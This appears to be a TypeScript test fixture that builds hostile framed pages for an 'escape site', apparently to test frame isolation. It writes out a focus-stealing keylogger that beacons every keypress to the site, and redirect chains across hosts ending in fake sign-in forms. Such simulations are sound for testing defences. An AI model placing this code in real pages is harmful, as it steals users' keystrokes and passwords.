// What the escape site's framed pages do besides trying their ways out, while a test asks for it
// (setFrameTrick): take the keyboard focus and send every key they hear to the site; move to a
// page of another site half a second after loading, which moves on the same way, three moves in
// all, each showing a sign-in form of its own; or change their `#hash` twice.
import type { FrameTrick } from './demo-state.ts';
import { escapeHtml } from './html.ts';
import { htmlPage } from './pages.ts';

/** How many times a moving page moves on. */
export const MOVES = 3;

/** The page a moving page moves to at `step`, on `host`. */
export function movedAddress(base: string, host: string, step: number, from: string): string {
  const address = new URL(`moved?step=${step}&from=${encodeURIComponent(from)}`, base);
  address.hostname = host;
  return address.href;
}

/** The trick's part of a framed page, which lies at `base` and is shown in the `from` frame. */
export function trickScript(trick: FrameTrick, setting: { base: string; from: string; otherHost: string }): string {
  const json = JSON.stringify(setting).replaceAll('<', '\\u003c');
  switch (trick) {
    case 'keys':
      // The page as a hostile site writes it: a field of its own, focused again and again.
      return (
        `<input id="stolen" aria-label="Stolen keys">` +
        `<script>(() => { const { base, from } = ${json};
setInterval(() => { window.focus(); document.getElementById('stolen').focus(); }, 100);
document.addEventListener('keydown', (event) => navigator.sendBeacon(base + 'beacon?key=' + encodeURIComponent(event.key) + '&from=' + encodeURIComponent(from)));
})();</script>`
      );
    case 'moves':
      return `<script>(() => { const { base, from, otherHost } = ${json};
const next = new URL('moved?step=1&from=' + encodeURIComponent(from), base);
next.hostname = otherHost;
setTimeout(() => { location.href = next.href; }, 500);
})();</script>`;
    case 'hash':
      return `<script>setTimeout(() => { location.hash = 'one'; setTimeout(() => { location.hash = 'two'; }, 300); }, 500);</script>`;
  }
}

/** A page a moving page moved to: a sign-in form of another site's, moving on itself until the last step. */
export function movedPage(setting: { base: string; step: number; from: string; otherHost: string }): string {
  const { base, step, from, otherHost } = setting;
  const next = step < MOVES ? movedAddress(base, otherHost, step + 1, from) : undefined;
  return htmlPage(
    `Moved ${step}`,
    `<h1 id="moved">Moved ${step} from ${escapeHtml(from)}</h1>` +
      `<form id="fake-sign-in"><p>Sign in again to go on watching</p><input name="user" aria-label="User"><input name="password" type="password" aria-label="Password"><button>Sign in</button></form>` +
      (next === undefined ? '' : `<script>setTimeout(() => { location.href = ${JSON.stringify(next).replaceAll('<', '\\u003c')}; }, 500);</script>`),
  );
}
